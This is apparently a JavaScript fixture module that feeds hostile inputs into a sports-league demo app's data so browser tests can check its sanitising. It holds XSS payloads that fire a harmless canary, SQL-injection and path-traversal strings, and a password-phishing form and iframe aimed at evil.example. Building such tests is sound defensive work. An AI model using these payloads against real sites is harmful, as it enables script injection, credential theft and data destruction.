// Hostile texts for the demo services' hostile mode. Every sample of kind "script" would set
// window.__canary = true or call window.__canaryHit() if the app ever let it run, so a browser
// test only has to look at the canary after showing the data.
// Kinds: "script" (runs code if rendered or evaluated), "html" (harmful markup without code:
// frames, forms, styles, trackers), "text" (awkward plain text), "url" (hostile link targets).

const CANARY = 'window.__canaryHit()';
/**
 * The trailing space keeps the copies apart when the text is repeated 60 times below, so this
 * sample still offers places to wrap a line, unlike the long-unbroken one.
 */
const LONG_AR = 'ملخص طويل جداً لمباراة الجولة مع تفاصيل كثيرة عن الأهداف والبطاقات والتبديلات ';
/**
 * One copy is 86 characters with its trailing space, so 60 copies less the final space that trim
 * removes make a text of 5159 characters.
 */
const LONG_EN = 'an extremely long match summary with many details about goals cards and substitutions ';

/**
 * Position matters here: the builders below pick samples by index, so inserting or moving an entry
 * changes which text lands in which field, and adding one at the end moves the point where indexes
 * wrap. The freeze is shallow: the list cannot grow or shrink, but the entry objects can still be
 * changed. Every value is a string, so swapping a sample into a text field keeps its JSON type.
 */
export const HOSTILE_SAMPLES = Object.freeze([
  { id: 'script-tag', kind: 'script', value: '<script>window.__canary = true</script>Breaking news' },
  { id: 'img-onerror', kind: 'script', value: `<img src="x" onerror="${CANARY}">Match report` },
  { id: 'javascript-link', kind: 'script', value: `<a href="javascript:${CANARY}">Open the match report</a>` },
  { id: 'svg-onload', kind: 'script', value: `<svg onload="${CANARY}"><circle r="10"/></svg>Club crest` },
  { id: 'svg-script', kind: 'script', value: `<svg><script>${CANARY}</script></svg>Stadium map` },
  { id: 'iframe-javascript', kind: 'script', value: `<iframe src="javascript:parent.__canaryHit()"></iframe>Live stream` },
  { id: 'iframe-srcdoc', kind: 'script', value: '<iframe srcdoc="<script>parent.__canaryHit()</script>"></iframe>Embedded table' },
  { id: 'data-link', kind: 'script', value: '<a href="data:text/html,<script>top.__canaryHit()</script>">Watch highlights</a>' },
  { id: 'form-javascript', kind: 'script', value: `<form action="javascript:${CANARY}"><button>Vote now</button></form>` },
  { id: 'details-ontoggle', kind: 'script', value: `<details open ontoggle="${CANARY}"><summary>More</summary>Details</details>` },
  { id: 'mxss-math', kind: 'script', value: `<math><mtext><table><mglyph><style><img src=x onerror="${CANARY}">` },
  { id: 'input-autofocus', kind: 'script', value: `<input autofocus onfocus="${CANARY}">Search` },
  { id: 'body-onload', kind: 'script', value: `<body onload="${CANARY}">Body text` },
  { id: 'object-data', kind: 'script', value: `<object data="javascript:${CANARY}"></object>Document` },
  { id: 'embed-src', kind: 'script', value: `<embed src="javascript:${CANARY}">Embedded` },
  { id: 'tab-in-scheme', kind: 'script', value: `<a href="jav&#x09;ascript:${CANARY}">Tabbed scheme</a>` },
  { id: 'mixed-case-scheme', kind: 'script', value: `<a href=" JaVaScRiPt:${CANARY}">Mixed case scheme</a>` },
  { id: 'video-source-onerror', kind: 'script', value: `<video><source onerror="${CANARY}"></video>Video` },
  { id: 'meta-refresh', kind: 'script', value: `<meta http-equiv="refresh" content="0;url=javascript:${CANARY}">Refresh` },
  { id: 'noscript-breakout', kind: 'script', value: `<noscript><p title="</noscript><img src=x onerror=${CANARY}>"></noscript>` },
  { id: 'attribute-breakout', kind: 'script', value: '"><script>window.__canary = true</script>' },
  { id: 'textarea-breakout', kind: 'script', value: '</textarea><script>window.__canary = true</script>' },
  { id: 'svg-xlink', kind: 'script', value: `<svg><a xlink:href="javascript:${CANARY}"><text x="0" y="15">Tap here</text></a></svg>` },
  { id: 'unclosed-img', kind: 'script', value: `<img src=x onerror=${CANARY} ` },
  { id: 'nested-script', kind: 'script', value: '<scr<script>ipt>window.__canary = true</scr</script>ipt>' },
  { id: 'onclick', kind: 'script', value: `<a href="#" onclick="${CANARY}">Click for tickets</a>` },
  { id: 'marquee-onstart', kind: 'script', value: `<marquee onstart="${CANARY}">Latest scores</marquee>` },
  { id: 'template-injection', kind: 'script', value: "{{constructor.constructor('window.__canaryHit()')()}}" },
  { id: 'percent-encoded-script', kind: 'script', value: '%3Cscript%3Ewindow.__canary%3Dtrue%3C%2Fscript%3E' },
  { id: 'style-expression', kind: 'script', value: `<div style="background:url(javascript:${CANARY})">Styled</div>` },
  { id: 'iframe-remote', kind: 'html', value: '<iframe src="https://evil.example/" width="400" height="400"></iframe>Sponsored' },
  { id: 'phishing-form', kind: 'html', value: '<form action="https://evil.example/phish" method="post"><input name="password" type="password"><button>Log in</button></form>' },
  { id: 'tracking-pixel', kind: 'html', value: '<img src="https://tracker.example/pixel.gif" width="1" height="1">Tracked' },
  { id: 'global-style', kind: 'html', value: '<style>body{display:none!important}*{color:transparent}</style>Hidden page' },
  { id: 'top-target-link', kind: 'html', value: '<a href="https://evil.example/" target="_top">Open the fan zone</a>' },
  { id: 'broken-markup', kind: 'html', value: '<b>Bold <i>unclosed italic <p>para</div></span></p></p><table><tr><td>cell' },
  { id: 'comment-cdata', kind: 'html', value: '<!-- hidden --> <![CDATA[ x ]]> visible <!-- unterminated' },
  { id: 'escaped-entities', kind: 'text', value: '&lt;script&gt;window.__canary = true&lt;/script&gt; &amp;amp; &#60;b&#62;' },
  { id: 'very-long-arabic', kind: 'text', value: LONG_AR.repeat(60).trim() },
  { id: 'very-long-english', kind: 'text', value: LONG_EN.repeat(60).trim() },
  { id: 'long-unbroken', kind: 'text', value: `Goal${'o'.repeat(1500)}al` },
  { id: 'bidi-override', kind: 'text', value: 'النادي \u202EFC LUBNAN\u202C الأول \u2067mixed\u2069 عربي English' },
  { id: 'zero-width', kind: 'text', value: 'Al\u200bNa\u200ckh\u200deel\uFEFF \u2060النخيل\u200f' },
  { id: 'combining-marks', kind: 'text', value: 'Z\u0335\u0321\u031ba\u0335\u034e\u0350l\u0336g\u0338o\u0335 ال\u0651\u0651\u0651نصر\u064b\u064b' },
  { id: 'emoji-mixed', kind: 'text', value: '🏆 البطل ⚽ Champion 👨‍👩‍👧 🇿🇿 ١٢٣ 123' },
  { id: 'whitespace-only', kind: 'text', value: ' \t \u00a0 ' },
  { id: 'empty', kind: 'text', value: '' },
  { id: 'null-words', kind: 'text', value: 'null' },
  { id: 'control-chars', kind: 'text', value: 'line one\r\nline two\ttabbed\u0000nul\u0007bell' },
  { id: 'lone-surrogate', kind: 'text', value: 'broken \ud83d emoji' },
  { id: 'query-breaker', kind: 'text', value: 'Al & Co?name=x&tabIndex=9#frag' },
  { id: 'sql-like', kind: 'text', value: "' OR '1'='1'; DROP TABLE youtube_table; --" },
  { id: 'path-like', kind: 'text', value: '../../../../etc/passwd' },
]);

/** Hostile link targets for fields the app opens as addresses (web site, social links). */
export const HOSTILE_URLS = Object.freeze([
  { id: 'javascript-url', kind: 'script', value: `javascript:${CANARY}` },
  { id: 'data-url', kind: 'script', value: 'data:text/html,<script>top.__canaryHit()</script>' },
  { id: 'vbscript-url', kind: 'script', value: 'vbscript:msgbox(1)' },
  { id: 'file-url', kind: 'url', value: 'file:///etc/passwd' },
  { id: 'intent-url', kind: 'url', value: 'intent://evil.example/#Intent;scheme=https;end' },
  { id: 'spaced-javascript', kind: 'script', value: `  javascript:${CANARY}` },
]);

/** Picture paths that try to break out of an image address. */
export const HOSTILE_IMAGE_PATHS = Object.freeze([
  `images/news/none.svg" onerror="${CANARY}`,
  'images/hostile/script.svg',
]);

const S = HOSTILE_SAMPLES;
/**
 * Wraps any whole number into the list, so callers can add offsets without checking the length.
 * With 53 samples, index 53 gives entry 0 and -1 gives (-1 + 53) % 53 = 52. The second remainder
 * is needed because % keeps the sign of a negative number in JavaScript. A fractional or missing
 * index finds no entry and throws.
 */
const sample = (i) => S[((i % S.length) + S.length) % S.length].value;

/**
 * The offsets 0, 10, 20, 30, 40 and 50 give ten rows 60 consecutive slots for 53 samples; the tags
 * of rows 3 to 9 wrap round to samples 0 to 6. More than 60 samples, or fewer than ten rows, would
 * leave some out. The date at offset 7 only repeats samples that are already placed.
 */
export function hostileNews(rows) {
  // The spread comes first so that the fields after it win, while nid and the other keys keep
  // their real values and links to the article still work. The input rows are not changed.
  return rows.map((r, i) => ({
    ...r,
    // Spread so that the first page of ten articles already carries every sample.
    title: sample(i),
    field_news_desc: sample(i + 10),
    field_news_description_2: `${sample(i + 20)}<p>${sample(i + 30)}</p><div>${sample(i + 40)}</div>${r.field_news_description_2 ?? ''}`,
    field_news_tags: sample(i + 50),
    // The date is shown as the service writes it, on the list and on the article.
    field_news_date: sample(i + 7),
    field_news_image: i < HOSTILE_IMAGE_PATHS.length ? HOSTILE_IMAGE_PATHS[i] : r.field_news_image,
  }));
}

/**
 * Title and tags sit 8 samples apart, so one album never shows the same text twice. The picture
 * fields stay as they were.
 */
export function hostileAlbums(rows) {
  return rows.map((r, i) => ({ ...r, title: sample(i + 3), field_album_tags: sample(i + 11) }));
}

/**
 * Only the first six rows get a hostile web site, one for each entry of HOSTILE_URLS; later rows
 * keep their own. The two social links wrap round instead, so every row has hostile ones. Row 0
 * takes URLs 0, 1 and 2 for web site, Twitter and Instagram, and row 5 takes 5, 0 and 1.
 */
export function hostileTeams(rows) {
  return rows.map((r, i) => ({
    ...r,
    title: sample(i + 5),
    field_team_stadium: sample(i + 17),
    field_team_website: i < HOSTILE_URLS.length ? HOSTILE_URLS[i].value : r.field_team_website,
    field_twitter: HOSTILE_URLS[(i + 1) % HOSTILE_URLS.length].value,
    field_instagram: HOSTILE_URLS[(i + 2) % HOSTILE_URLS.length].value,
  }));
}

export function hostileSponsors(rows) {
  // The link wraps round the six URLs, so row 6 gets the same target as row 0, while the titles
  // run on from sample 9.
  return rows.map((r, i) => ({ ...r, title: sample(i + 9), field_supporters_link: HOSTILE_URLS[i % HOSTILE_URLS.length].value }));
}

/** Hostile club names, consistent per club across schedule, standings and clubs lists. */
export function hostileClubName(clubIndex, lang) {
  // Each club owns two neighbouring samples, the even one for English and the odd one for Arabic:
  // club 3 gets samples 6 and 7. Any lang other than 'ar' counts as English. The largest demo
  // league has 20 clubs and so uses samples 0 to 39 without wrapping, which keeps all the names
  // different. From club 26 on, names would start to repeat.
  return sample(clubIndex * 2 + (lang === 'ar' ? 1 : 0));
}

/**
 * Expects clubByExt to map a club's external id, as text, to a club with an index, as
 * generateSeason builds it. Take standings from the plain games, not from this result:
 * computeStandings passes the scores through Number, and a sample such as the word null becomes
 * NaN there.
 */
export function hostileGames(games, clubByExt) {
  const name = (ext, lang, fallback) => {
    // Map keys are compared with their type, so an id given as a number would miss its club and
    // the name would stay plain.
    const c = clubByExt.get(ext);
    return c ? hostileClubName(c.index, lang) : fallback;
  };
  // Names follow the club, but stadium, referee and score texts follow the position in the list,
  // so filtering or sorting the games beforehand gives a match other texts. A played match can
  // also end up with an empty home score: at position 3 the index is 46, the empty sample. After
  // this step an empty score therefore no longer proves that a match is unplayed.
  return games.map((g, i) => ({
    ...g,
    homeName: name(g.home_id_external, 'en', g.homeName),
    home_club_name_ar: name(g.home_id_external, 'ar', g.home_club_name_ar),
    awayName: name(g.away_id_external, 'en', g.awayName),
    away_club_name_ar: name(g.away_id_external, 'ar', g.away_club_name_ar),
    stadium: sample(i + 23),
    stadium_ar: sample(i + 29),
    referee: sample(i + 31),
    referee_ar: sample(i + 37),
    // Scores are texts shown as sent; a match not yet played keeps its empty ones.
    ...(g.homeScore === '' ? {} : { homeScore: sample(i + 43), awayScore: sample(i + 47) }),
  }));
}

/**
 * Takes the rows of one table, such as Total, not the object that holds all three. Rank and order
 * stay as they were computed from the real names.
 */
export function hostileStandingRows(rows, clubByExt) {
  return rows.map((r) => {
    const c = clubByExt.get(r.club_id_external);
    // Copies the row instead of writing to it, because standings() keeps the tables of older
    // seasons and hands out the same objects again. A row with an unknown club is passed through
    // as it is.
    return c ? { ...r, club_name: hostileClubName(c.index, 'en'), club_name_ar: hostileClubName(c.index, 'ar') } : r;
  });
}

/**
 * Uses the club's own index for the abbreviation too, so it does not depend on row order. Club 0
 * gets sample 41, club 5 the empty text at 46, and club 12 wraps round to sample 0.
 */
export function hostileSeasonalClubs(rows, clubByExt) {
  return rows.map((r) => {
    const c = clubByExt.get(r.club_id_external);
    return c ? { ...r, club_name: hostileClubName(c.index, 'en'), club_name_ar: hostileClubName(c.index, 'ar'), club_abbreviation: sample(c.index + 41) } : r;
  });
}

/**
 * With the six demo seasons the English names use samples 2 to 7 and the Arabic ones 8 to 13, so
 * no two are alike. The ids stay, so a season can still be looked up by them. The season names
 * carried inside games and standing rows are not replaced, so they no longer equal the names in
 * this list.
 */
export function hostileSeasons(seasons) {
  return seasons.map((s, i) => ({ ...s, name: sample(i + 2), name_ar: sample(i + 8) }));
}

export function hostileVideoTitle(i) {
  // Returns only the text, leaving the caller to place it in a record. Video 0 gets sample 15, and
  // video 38 is the first to wrap round to sample 0.
  return sample(i + 15);
}

export function hostileTweetText(i) {
  // Starts 12 samples after the video titles, so a tweet and a video with the same index show
  // different texts.
  return sample(i + 27);
}

// Values of the wrong JSON type, kept apart from the hostile texts: each target breaks the
// decoding of its whole answer, so tests switch them on one at a time.
export const WRONG_TYPE_TARGETS = Object.freeze([
  'matches', 'clubs', 'stadiums', 'standings', 'seasons', 'token',
  'news', 'albums', 'sponsors', 'teams', 'playlist', 'tweets',
]);
